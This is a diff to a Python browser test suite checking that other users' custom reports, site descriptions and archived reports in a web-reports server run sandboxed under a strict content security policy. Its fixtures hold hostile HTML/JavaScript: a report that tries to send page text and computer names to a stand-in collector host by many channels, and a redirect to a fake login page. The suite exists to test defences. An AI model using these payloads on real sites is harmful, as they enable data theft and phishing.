@@ -7,8 +7,22 @@ and, where a browser must run a page's script, headless chromium:
 - a normal user's public custom report, opened by an administrator, runs in
   a sandbox of its own origin: its script tries to create an administrator
   and cannot (the same script in the administrator's own report, which runs
-  as part of the page, can); its author still runs it in the page; without
-  AllowUserCustom a user stores no custom report;
+  as part of the page, can); its author still runs it in the page; the
+  administrator's stored copy of it ("Store Report"), his imports of its
+  exported document and of its HTML, and the copy renamed in the editor stay
+  in that sandbox for him; once he changes the HTML it is his; her own
+  import is not hers either; without AllowUserCustom a user stores no custom
+  report;
+- such a report loads nothing from another host, nor sends anything there
+  (pictures, style sheets, scripts, fonts, frames, objects, prefetches,
+  fetch, XHR, beacons, web sockets, event sources, a form), though its
+  addresses carry the administrator's computer names;
+- a content site's Patchel description with the same script runs in that
+  sandbox too, loads nothing from another host, and its links navigate its
+  frame to this server only;
+- an archived report stays in a frame of the server's page: its
+  "top.location" leaves the viewer where he is, and it loads nothing from
+  another host;
 - a user cannot make another user's archive folder his activity's, nor read
   its runs; a subject with a line break is refused when an activity is
   saved; one failing activity does not stop another's run; the edit-several
@@ -20,7 +34,7 @@ and, where a browser must run a page's script, headless chromium:
 - a report mailed as a PDF from the E-mail page and by a scheduled activity
   arrives, read back with pdftotext, also while the settings name another
   port where a stranger answers 403; the maker never has the page's token
-  on its command line; an archived report is served in a sandbox;
+  on its command line;
 - the status log with the set-up code is its owner's alone (0600);
 - a read-only user's 30 MB forms are refused before they are read, and the
   server's memory stays within a bound;
@@ -34,6 +48,7 @@ Usage: WebReportsCrossUserTest.py --build BUILD_DIR --source SOURCE_DIR"""
 import argparse
 import email
 import email.policy
+import html
 import http.server
 import os
 import re
@@ -46,9 +61,10 @@ import threading
 import time
 import unittest
 import urllib.parse
+import xml.sax.saxutils
 
 sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
-from browser_support import BrowserTestCase, browser_available, make_driver  # noqa: E402
+from browser_support import BrowserTestCase, browser_available, make_driver, wait_until  # noqa: E402
 from webreports_deployment import Deployment, unused_port  # noqa: E402
 from vnttest.results import run_tests  # noqa: E402
 from WebReportsServerTest import Client  # noqa: E402
@@ -59,6 +75,7 @@ PASSWORD = "correct-horse-7"
 REPORTS = "HKLM\\SOFTWARE\\Vantrel\\Veroridira Dezovu\\VNTReports"
 PORT_SETTING = "HKLM\\Software\\Vantrel\\DoravavuveVorovu\\Settings\\Client\\_WebReports_HTTPServer_PortNumber"
 MIB = 1024 * 1024
+PATCHELS = 3
 
 # A custom report that, run with a viewer's login, reads the administrator
 # page's form token and posts a new administrator. It says what it could do
@@ -90,6 +107,93 @@ HOSTILE_REPORT = """<p id="wrMarker">not run</p>
 </script>"""
 
 
+# The policy of the document of a frame that holds what another user or a
+# site wrote: loads from this server and data: only, no connections, forms
+# and a base address of this server only.
+FRAME_POLICY = ("default-src 'none'; img-src 'self' data:; style-src 'self' 'unsafe-inline' data:; "
+                "script-src 'self' 'unsafe-inline' data:; font-src 'self' data:; connect-src 'none'; "
+                "form-action 'self'; base-uri 'self'")
+
+# The viewer's computer names, as a report's relevance gives them.
+COMPUTER_NAMES = "<?relevance names of vnt computers?>"
+
+# A report that tries every way a document loads something from another host
+# or sends something there, the viewer's computer names in the address, and
+# says in its marker, once its loads are over, which calls the browser
+# refused. "HOST" stands for the other host's address.
+LEAKING_REPORT = """<p id="wrMarker">not run</p>
+<img src="HOST/image?d=NAMES"><img srcset="HOST/srcset?d=NAMES 1x"><svg><image href="HOST/svg?d=NAMES"/></svg>
+<input type="image" src="HOST/input?d=NAMES"><video poster="HOST/poster?d=NAMES"></video>
+<link rel="stylesheet" href="HOST/style.css?d=NAMES"><link rel="prefetch" href="HOST/prefetch?d=NAMES">
+<link rel="preload" as="image" href="HOST/preload?d=NAMES">
+<script src="HOST/script.js?d=NAMES"></script>
+<style>@import url("HOST/import.css?d=NAMES"); #wrBackground { background-image: url("HOST/background?d=NAMES"); }
+@font-face { font-family: wrLeak; src: url("HOST/font?d=NAMES"); } #wrFont { font-family: wrLeak; }</style>
+<div id="wrBackground">background</div><span id="wrFont">font</span>
+<object data="HOST/object?d=NAMES"></object><iframe src="HOST/frame?d=NAMES"></iframe>
+<form id="wrForm" action="HOST/form" method="post"><input name="d" value="NAMES"></form>
+<script>
+(function () {
+  var said = [], waits = [], marker = document.getElementById("wrMarker");
+  function attempt(name, call) {
+    try {
+      var made = call();
+      if (made && made.then)
+        waits.push(made.then(function () { said.push(name + ": answered"); },
+                             function () { said.push(name + ": refused"); }));
+    } catch (error) { said.push(name + ": " + error.name); }
+  }
+  attempt("fetch", function () { return fetch("HOST/fetch?d=" + encodeURIComponent(document.body.innerText)); });
+  attempt("xhr", function () {
+    return new Promise(function (resolve, reject) {
+      var request = new XMLHttpRequest();
+      request.open("POST", "HOST/xhr");
+      request.onload = resolve; request.onerror = reject;
+      request.send(document.body.innerText);
+    });
+  });
+  attempt("beacon", function () { navigator.sendBeacon("HOST/beacon", document.body.innerText); });
+  attempt("socket", function () {
+    return new Promise(function (resolve, reject) {
+      var socket = new WebSocket("HOST/socket".replace(/^http/, "ws"));
+      socket.onopen = resolve; socket.onerror = reject;
+    });
+  });
+  attempt("events", function () {
+    return new Promise(function (resolve, reject) {
+      var events = new EventSource("HOST/events");
+      events.onopen = resolve; events.onerror = function () { events.close(); reject(); };
+    });
+  });
+  attempt("form", function () { document.getElementById("wrForm").submit(); });
+  waits.push(document.fonts.load("12px wrLeak"));
+  window.addEventListener("load", function () {
+    Promise.all(waits.map(function (wait) { return wait.catch(function () {}); })).then(function () {
+      marker.textContent = "ran: " + said.join(", ");
+    });
+  });
+})();
+</script>"""
+
+# An archived report that would send its viewer elsewhere at once (to a copy
+# of the login page on another host), with a picture from that host.
+ARCHIVED_REPORT = """<p id="wrMarker">archived</p><img src="HOST/archived-image">
+<script>top.location = "HOST/login";</script>"""
+
+# Version 2 of a content site's Patchel: its message holds the script of
+# HOSTILE_REPORT (its requests to the address of the document it runs in,
+# whatever base address the description has), a picture from another host,
+# and two links: to a file of the server and to another host.
+PATCHEL_MESSAGE = HOSTILE_REPORT.replace('"/webreports', 'location.protocol + "//" + location.host + "/webreports') + \
+    """<img src="HOST/description-image?d=NAMES">
+<a id="wrServerLink" href="/JavaScript/ToggleDisplay.js">the server's file</a>
+<a id="wrElsewhereLink" href="HOST/elsewhere">elsewhere</a>"""
+
+
+def for_host(template, host):
+    return template.replace("HOST", host).replace("NAMES", COMPUTER_NAMES)
+
+
 def form_token(page):
     found = re.search(r'name="FormToken" value="([0-9a-f]{64})"', page)
     return found.group(1) if found else None
@@ -108,27 +212,36 @@ class Sink:
 
 
 class Stranger:
-    """Another server on a port of its own that answers every request with
-    403, as a web-reports server that did not issue a token would."""
+    """Another server on a port of its own that keeps every request it gets
+    ("METHOD path" and the body, if any) and answers each with the status
+    given: 403, as a web-reports server that did not issue a token would, or
+    200 with nothing, as a host that collects what a page sends it."""
 
-    def __init__(self):
+    def __init__(self, status=403):
         requests = self.requests = []
 
         class Handler(http.server.BaseHTTPRequestHandler):
-            def do_GET(self):
-                requests.append(self.path)
-                body = b"This server issued no such PDF maker's token, or it was used already.\n"
-                self.send_response(403)
+            def answer(self):
+                length = int(self.headers.get("Content-Length") or 0)
+                sent = self.rfile.read(length).decode("latin-1") if length else ""
+                requests.append("%s %s%s" % (self.command, self.path, " " + sent if sent else ""))
+                body = (b"This server issued no such PDF maker's token, or it was used already.\n"
+                        if status == 403 else b"")
+                self.send_response(status)
                 self.send_header("Content-Type", "text/plain")
                 self.send_header("Content-Length", str(len(body)))
                 self.end_headers()
-                self.wfile.write(body)
+                if self.command != "HEAD":
+                    self.wfile.write(body)
+
+            do_GET = do_POST = do_HEAD = do_OPTIONS = answer
 
             def log_message(self, *arguments):
                 pass
 
         self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
         self.port = self.server.server_address[1]
+        self.url = "http://127.0.0.1:%d" % self.port
         self.thread = threading.Thread(target=self.server.serve_forever, daemon=True)
         self.thread.start()
 
@@ -186,6 +299,8 @@ class CrossUserTest(BrowserTestCase):
         cls.sink = Sink()
         cls.smtp = Controller(cls.sink, hostname="127.0.0.1", port=unused_port())
         cls.smtp.start()
+        # The other host a report must never load from or send to.
+        cls.collector = Stranger(200)
         cls.deployment = Deployment(ARGUMENTS.build, ARGUMENTS.source)
         # A small quarantine, so that the address sanitizer (when the server
         # is built with it) gives freed memory back as the allocator would.
@@ -204,7 +319,18 @@ class CrossUserTest(BrowserTestCase):
                           os.path.abspath(cls.deployment.tool("WebReports", "PDFMaker", "Program", "VNTMakePDF"))))
         os.chmod(maker, stat.S_IRWXU)
         try:
-            cls.deployment.add_enterprise_database("Main", 5)
+            cls.deployment.add_enterprise_database("Main", 5, PATCHELS)
+            # The first Patchel of the content site in its version 2, whose
+            # message holds a script, signed with the site's own key.
+            count = "<Fields><Name>__FieldCount</Name><Number>0</Number><Contents>%d</Contents></Fields>"
+            message = ("<Fields><Name>Message</Name><Number>0</Number><Contents>%s</Contents></Fields>" %
+                       xml.sax.saxutils.escape(for_host(PATCHEL_MESSAGE, cls.collector.url)))
+            cls.deployment.enterprise_sql(
+                "update EXTERNAL_OBJECT_DEFS set Fields = convert_to(replace(convert_from(Fields, 'UTF8'), '%s', "
+                "'%s'), 'UTF8') where IsPatchel = 1 and ID = 1" %
+                (count % 3, (message + count % 4).replace("'", "''")))
+            cls.deployment.trust_generated_site()
+            cls.site = cls.deployment.enterprise_sql("select UndecoratedSitename from SITENAMEMAP where SiteID = 2")
             for name, value in (("ArchivePath", cls.archive), ("PDFEnable", "1"), ("PDFExe", maker),
                                 ("EmailExe", os.path.abspath(
                                     cls.deployment.tool("WebReports", "EmailProgram", "VNTSendMail"))),
@@ -223,6 +349,7 @@ class CrossUserTest(BrowserTestCase):
         except BaseException:
             cls.deployment.stop()
             cls.smtp.stop()
+            cls.collector.stop()
             raise
 
     @classmethod
@@ -231,48 +358,83 @@ class CrossUserTest(BrowserTestCase):
             cls.deployment.stop()
         finally:
             cls.smtp.stop()
+            cls.collector.stop()
 
     def sql(self, statement):
         return self.deployment.sql(statement)
+
+    def sql_text(self, statement):
+        """A text column as it is stored (the query tool shows a backslash,
+        a tab and the line breaks by their escapes)."""
+        escapes = {"\\": "\\", "t": "\t", "n": "\n", "r": "\r"}
+        return re.sub(r"\\(.)", lambda found: escapes.get(found.group(1), found.group(0)), self.sql(statement))
 
     def take_messages(self):
         messages, self.sink.messages[:] = list(self.sink.messages), []
         return messages
 
-    def import_report(self, client, name, html, public="1"):
-        """Imports an HTML custom report; its number."""
-        status, _, page = client.upload({"page": "ImportReport", "addreport": "1", "ReportFormat": "html",
+    def import_report(self, client, name, content, public="1", form="html"):
+        """Imports a custom report, an HTML file or a report's exported XML
+        document (which names the report itself); the number of the user's
+        report of that name."""
+        status, _, page = client.upload({"page": "ImportReport", "addreport": "1", "ReportFormat": form,
                                          "SaveReportName": name, "SaveReportPublic": public},
-                                        "xmlReport", "report.html", html.encode("utf-8"), "text/html")
-        number = self.sql("select ID from WEBREPORTS where ReportName = '%s'" % name.replace("'", "''"))
-        return number, page
+                                        "xmlReport", "report." + form, content.encode("utf-8"),
+                                        "text/" + form)
+        return self.sql("select coalesce(max(ID)::text, '') from WEBREPORTS where ReportName = '%s' and "
+                        "Username = '%s'" % (name.replace("'", "''"), client.name)), page
 
-    # ---- custom reports across users ----
-
-    def test_a_users_custom_report_runs_in_a_sandbox_for_anyone_else(self):
-        number, page = self.import_report(self.mallory, "Mallory's helpful report", HOSTILE_REPORT)
+    def create_report(self, client, name, html, public="1"):
+        """A custom report the user types in (the Create Report page's blank
+        custom report); its number."""
+        _, _, page = client.post_change({"page": "CreateNewReport2", "ReportType": "av", "SaveReportSubmit": "1",
+                                         "SaveReportName": name, "ReportData": html, "SaveReportPublic": public})
+        number = self.report_number(name)
         self.assertTrue(number, page[-2000:])
-        # The page the administrator gets holds the report only inside a
-        # sandboxed frame of its own origin.
-        _, headers, page = self.admin.get("page=CustomReport&ReportID=" + number)
+        return number
+
+    def report_number(self, name):
+        return self.sql("select ID from WEBREPORTS where ReportName = '%s'" % name.replace("'", "''"))
+
+    def assert_framed(self, page, framed=True):
+        """The page holds a report in a sandboxed frame of its own origin
+        whose document allows loads from this server alone (framed), or
+        holds it in the page itself."""
         frame = re.search(r'<iframe id="wr_customReportFrame"[^>]*>', page)
+        if not framed:
+            self.assertIsNone(frame, page[-3000:])
+            return
         self.assertIsNotNone(frame, page[-3000:])
         self.assertIn('sandbox="allow-scripts allow-popups allow-top-navigation-by-user-activation"', frame.group(0))
         self.assertNotIn("allow-same-origin", frame.group(0))
         self.assertNotIn("<script>\n(function () {", page)
+        document = html.unescape(re.search(r'srcdoc="([^"]*)"', page).group(1))
+        policy = re.match(r'<!DOCTYPE html>\n<html><head>\n<meta http-equiv="Content-Security-Policy" '
+                          r'content="([^"]*)">', document)
+        self.assertIsNotNone(policy, document[:500])
+        self.assertEqual(policy.group(1), FRAME_POLICY)
+
+    def users(self):
+        return self.sql("select count(*) from USERS")
+
+    def test_a_users_custom_report_runs_in_a_sandbox_for_anyone_else(self):
+        number = self.create_report(self.mallory, "Mallory's helpful report", HOSTILE_REPORT)
+        # The page the administrator gets holds the report only inside a
+        # sandboxed frame of its own origin.
+        self.assert_framed(self.admin.get("page=CustomReport&ReportID=" + number)[2])
         # Its author gets it in the page.
         _, _, own = self.mallory.get("page=CustomReport&ReportID=" + number)
-        self.assertNotIn('id="wr_customReportFrame"', own)
+        self.assert_framed(own, False)
         self.assertIn("<script>\n(function () {", own)
         if not browser_available():
             self.skipTest("no headless browser to run the report's script")
-        users_before = self.sql("select count(*) from USERS")
+        users_before = self.users()
         driver = self.driver = make_driver()
         try:
             self.log_in_browser(driver, "admin")
-            # The administrator's own copy of the same report runs in his
+            # The administrator's own report with the same script runs in his
             # page: there the script can create an administrator ...
-            control, _ = self.import_report(self.admin, "Admin's own copy", HOSTILE_REPORT)
+            control = self.create_report(self.admin, "Admin's own copy", HOSTILE_REPORT)
             self.open_url(self.deployment.url + "webreports?page=CustomReport&ReportID=" + control)
             self.wait_for(lambda: "ran:" in self.marker_text(driver), 60, "the control report's script")
             self.assertIn("parent: reached", self.marker_text(driver))
@@ -281,13 +443,7 @@ class CrossUserTest(BrowserTestCase):
             self.sql("delete from USERS where Username = 'evil'")
             # ... while mallory's report, opened by him, reaches neither his
             # page nor his login.
-            self.open_url(self.deployment.url + "webreports?page=CustomReport&ReportID=" + number)
-            self.wait_for(lambda: "ran:" in self.framed_marker_text(driver), 60, "the sandboxed report's script")
-            said = self.framed_marker_text(driver)
-            self.assertIn("parent: blocked", said)
-            self.assertNotIn("posted", said)
-            self.assertEqual(self.sql("select count(*) from USERS"), users_before)
-            self.assertEqual(self.sql("select count(*) from USERS where Username = 'evil'"), "0")
+            self.assert_sandboxed_in_browser(number, users_before)
             # Its author still runs it as part of her page.
             driver.delete_all_cookies()
             self.log_in_browser(driver, "mallory")
@@ -298,6 +454,198 @@ class CrossUserTest(BrowserTestCase):
         finally:
             driver.quit()
             self.driver = None
+
+    def assert_sandboxed_in_browser(self, number, users_before):
+        """Opens the report in the browser's session: its script runs in its
+        frame and neither reaches the page nor creates a user."""
+        self.open_url(self.deployment.url + "webreports?page=CustomReport&ReportID=" + number)
+        self.assert_script_stays_in_frame(users_before)
+
+    def assert_script_stays_in_frame(self, users_before):
+        """HOSTILE_REPORT's script in the open page ran in its frame, reached
+        neither the page nor the login, and created no user."""
+        driver = self.driver
+        self.wait_for(lambda: "ran:" in self.framed_marker_text(driver) or "ran:" in self.marker_text(driver), 60,
+                      "the report's script")
+        if "ran:" in self.marker_text(driver):
+            created = wait_until(lambda: self.sql("select count(*) from USERS where Username = 'evil'") == "1", 30)
+            self.fail("the script ran in the page (%s)%s" % (self.marker_text(driver), ", and it created the "
+                                                             "administrator evil" if created else ""))
+        said = self.framed_marker_text(driver)
+        self.assertIn("parent: blocked", said)
+        self.assertNotIn("posted", said)
+        self.assertEqual(self.users(), users_before)
+        self.assertEqual(self.sql("select count(*) from USERS where Username = 'evil'"), "0")
+
+    def test_a_stored_copy_an_import_and_an_edit_keep_whose_html_it_is(self):
+        from selenium.webdriver.common.by import By
+        number = self.create_report(self.mallory, "Mallory's report to keep", HOSTILE_REPORT)
+        if not browser_available():
+            self.skipTest("no headless browser to store and run the report")
+        users_before = self.users()
+        driver = self.driver = make_driver()
+        try:
+            self.log_in_browser(driver, "admin")
+            # The administrator stores a copy from the report's own page, as
+            # its "Store Report" action and form post it: the copy is his,
+            # its HTML is not.
+            self.assert_sandboxed_in_browser(number, users_before)
+            self.click_and_wait(self.element(By.LINK_TEXT, "Store Report"),
+                                lambda: driver.find_elements(By.NAME, "ReportData"), what="the store form")
+            name = self.element(By.NAME, "SaveReportName")
+            name.clear()
+            name.send_keys("Admin's stored copy")
+            self.click_and_wait(self.element(By.CSS_SELECTOR, "input[type=submit][value='Store Report']"),
+                                lambda: "Report Management" in driver.title, what="the stored copy")
+            copy = self.report_number("Admin's stored copy")
+            self.assertEqual(self.sql("select Username from WEBREPORTS where ID = " + copy), "admin")
+            self.assert_sandboxed_in_browser(copy, users_before)
+            # Her report's exported document, and her HTML as a file,
+            # imported by him: the imports are his, their HTML is not.
+            exported = self.sql_text("select ReportXML from WEBREPORTS where ID = " + number)
+            self.assertIn("<Type>CustomReport</Type>", exported)
+            imported, page = self.import_report(self.admin, "Mallory's report to keep", exported, form="xml")
+            self.assertTrue(imported, page[-2000:])
+            imported_html, page = self.import_report(self.admin, "Imported HTML", HOSTILE_REPORT)
+            self.assertTrue(imported_html, page[-2000:])
+            for report in (copy, imported, imported_html):
+                self.assert_framed(self.admin.get("page=CustomReport&ReportID=" + report)[2])
+            for report in (imported, imported_html):
+                self.assert_sandboxed_in_browser(report, users_before)
+            # He renames the copy in the report's editor ("Configure
+            # Report"), its HTML posted back as the browser sends it: still
+            # not his HTML.
+            self.open_url(self.deployment.url + "webreports?page=CustomReport&ReportID=" + copy)
+            self.click_and_wait(self.element(By.LINK_TEXT, "Configure Report"),
+                                lambda: driver.find_elements(By.NAME, "ReportData"), what="the editor")
+            name = self.element(By.NAME, "SaveReportName")
+            name.clear()
+            name.send_keys("Admin's renamed copy")
+            self.click_and_wait(self.element(By.CSS_SELECTOR, "input[type=submit][value='Submit']"),
+                                lambda: "Report Management" in driver.title, what="the renamed copy")
+            self.assertEqual(self.sql("select ReportName from WEBREPORTS where ID = " + copy), "Admin's renamed copy")
+            self.assert_sandboxed_in_browser(copy, users_before)
+        finally:
+            driver.quit()
+            self.driver = None
+        # Her own import is not hers either.
+        own_import, _ = self.import_report(self.mallory, "Mallory's import", HOSTILE_REPORT)
+        self.assert_framed(self.mallory.get("page=CustomReport&ReportID=" + own_import)[2])
+        # Once he changes the copy's HTML in the editor, it is his: in his
+        # page, and in the sandbox for mallory.
+        self.admin.post_change({"page": "EditStoredReport", "ReportID": copy, "EditReportSubmit": "1",
+                                "SaveReportPublic": "1", "ReportData": "<p id=\"wrMarker\">the administrator's</p>"})
+        self.assert_framed(self.admin.get("page=CustomReport&ReportID=" + copy)[2], False)
+        self.assert_framed(self.mallory.get("page=CustomReport&ReportID=" + copy)[2])
+
+    def test_a_sandboxed_report_loads_nothing_from_another_host(self):
+        del self.collector.requests[:]
+        number = self.create_report(self.mallory, "Mallory's collecting report",
+                                    for_host(LEAKING_REPORT, self.collector.url))
+        if not browser_available():
+            self.skipTest("no headless browser to load the report")
+        driver = self.driver = make_driver()
+        try:
+            self.log_in_browser(driver, "admin")
+            self.open_url(self.deployment.url + "webreports?page=CustomReport&ReportID=" + number)
+            self.wait_for(lambda: "ran:" in self.framed_marker_text(driver), 60, "the report's loads and calls")
+            said = self.framed_marker_text(driver)
+        finally:
+            driver.quit()
+            self.driver = None
+        print("the collecting report, opened by the administrator: %s; the other host got %d requests%s" %
+              (said, len(self.collector.requests),
+               ", one with the computer names" if any("SIM-100" in r for r in self.collector.requests) else ""),
+              file=sys.stderr)
+        self.assertEqual(self.collector.requests, [])
+        for call in ("fetch", "xhr", "socket", "events"):
+            self.assertNotIn(call + ": answered", said)
+        self.assert_framed(self.admin.get("page=CustomReport&ReportID=" + number)[2])
+
+    def test_a_sites_patchel_description_runs_in_a_sandbox(self):
+        from selenium.webdriver.common.by import By
+        del self.collector.requests[:]
+        address = self.deployment.url + "webreports?" + urllib.parse.urlencode(
+            {"page": "PatchelDescription", "PatchelID": urllib.parse.quote(self.site, safe="") + "/1"})
+        # The server loads the site's Patchels in the background.
+        shown = []
+
+        def described():
+            shown.append(self.admin.request(address[len(self.deployment.url):])[2])
+            return "wrServerLink" in shown[-1]
+        if not wait_until(described, 120):
+            self.fail("no description of the site's Patchel: " + shown[-1][-3000:])
+        if not browser_available():
+            self.skipTest("no headless browser to run the description's script")
+        users_before = self.users()
+        driver = self.driver = make_driver()
+        try:
+            self.log_in_browser(driver, "admin")
+            self.open_url(address)
+            self.assert_script_stays_in_frame(users_before)
+            # Its links keep working through the frame's own navigation, to
+            # this server; one to another host goes nowhere.
+            frame = self.element(By.ID, "wr_customReportFrame")
+            driver.switch_to.frame(frame)
+            try:
+                driver.find_element(By.ID, "wrElsewhereLink").click()
+            finally:
+                driver.switch_to.default_content()
+            self.open_url(address)
+            self.wait_for(lambda: "ran:" in self.framed_marker_text(driver), 60, "the description again")
+            driver.switch_to.frame(self.element(By.ID, "wr_customReportFrame"))
+            try:
+                driver.find_element(By.ID, "wrServerLink").click()
+                self.wait_for(lambda: "function" in driver.find_element(By.TAG_NAME, "body").text, 60,
+                              "the server's file in the frame")
+            finally:
+                driver.switch_to.default_content()
+        finally:
+            driver.quit()
+            self.driver = None
+        print("the description's requests to another host: %s" % self.collector.requests, file=sys.stderr)
+        self.assertEqual(self.collector.requests, [])
+        # The page holds the site's description only in a sandboxed frame.
+        self.assert_framed(self.admin.request(address[len(self.deployment.url):])[2])
+
+    def test_an_archived_report_stays_in_a_frame_of_the_page(self):
+        del self.collector.requests[:]
+        number = self.create_report(self.mallory, "Mallory's archived report",
+                                    for_host(ARCHIVED_REPORT, self.collector.url))
+        self.mallory.post_change(activity_form("MalloryArchived", ScheduleType="Stored Report",
+                                               ScheduleParam=number))
+        # The administrator's activity archives her report too: rendered for
+        # him, her HTML goes into his archive in its sandboxed frame.
+        self.admin.post_change(activity_form("AdminOfMallory", ScheduleType="Stored Report", ScheduleParam=number))
+        self.wait_for(lambda: self.archived_runs("MalloryArchived") and self.archived_runs("AdminOfMallory"), 120,
+                      "the archived runs")
+        for folder, framed in (("MalloryArchived", False), ("AdminOfMallory", True)):
+            with open(os.path.join(self.archive, folder, self.archived_runs(folder)[0], "archive.html"),
+                      encoding="latin-1") as archived:
+                content = archived.read()
+            self.assertEqual('<iframe id="wr_customReportFrame"' in content, framed, folder)
+            self.assertEqual("<script>top.location" in content, not framed, folder)
+        run = self.archived_runs("MalloryArchived")[0]
+        address = self.deployment.url + "webreports?" + urllib.parse.urlencode(
+            {"page": "ArchiveFile", "ArchiveSubDir": "MalloryArchived\\" + run, "ArchiveFile": "archive.html"})
+        if not browser_available():
+            self.skipTest("no headless browser to open the archive")
+        driver = self.driver = make_driver()
+        try:
+            for viewer in ("mallory", "admin"):
+                driver.delete_all_cookies()
+                self.log_in_browser(driver, viewer)
+                self.open_url(address)
+                self.wait_for(lambda: "archived" in self.framed_marker_text(driver) or
+                              not driver.current_url.startswith(self.deployment.url), 60, "the archived report")
+                print("the archive opened by %s: the browser at %s" % (viewer, driver.current_url), file=sys.stderr)
+                self.assertEqual(driver.current_url, address)
+        finally:
+            driver.quit()
+            self.driver = None
+        print("the archive's requests to another host: %s" % self.collector.requests, file=sys.stderr)
+        self.assertEqual(self.collector.requests, [])
+        self.assert_framed(self.mallory.request(address[len(self.deployment.url):])[2])
 
     def test_without_allow_user_custom_a_user_stores_no_custom_report(self):
         self.deployment.registry(REPORTS, "AllowUserCustom", "0")
@@ -362,12 +710,11 @@ class CrossUserTest(BrowserTestCase):
             {"page": "ArchiveFile", "ArchiveSubDir": "AdminWeekly\\" + run, "ArchiveFile": "archive.html"}))
         self.assertIn("You are not authorized to view this report.", page)
         self.assertNotIn("Report created", page)
-        # An archived report, to anyone, is a sandboxed document.
+        # An archived report, to anyone, is a sandboxed frame of the page.
         _, headers, page = self.admin.get(urllib.parse.urlencode(
             {"page": "ArchiveFile", "ArchiveSubDir": "AdminWeekly\\" + run, "ArchiveFile": "archive.html"}))
         self.assertIn("Report created", page)
-        self.assertIn("sandbox allow-scripts allow-popups",
-                      {name.lower(): value for name, value in headers.items()}.get("content-security-policy", ""))
+        self.assert_framed(page)
         # A subject with a line break is refused when the activity is saved.
         _, _, page = self.mallory.post_change(activity_form("Mailing", ScheduleEmail="1",
                                                             EmailText="mallory@example.org",
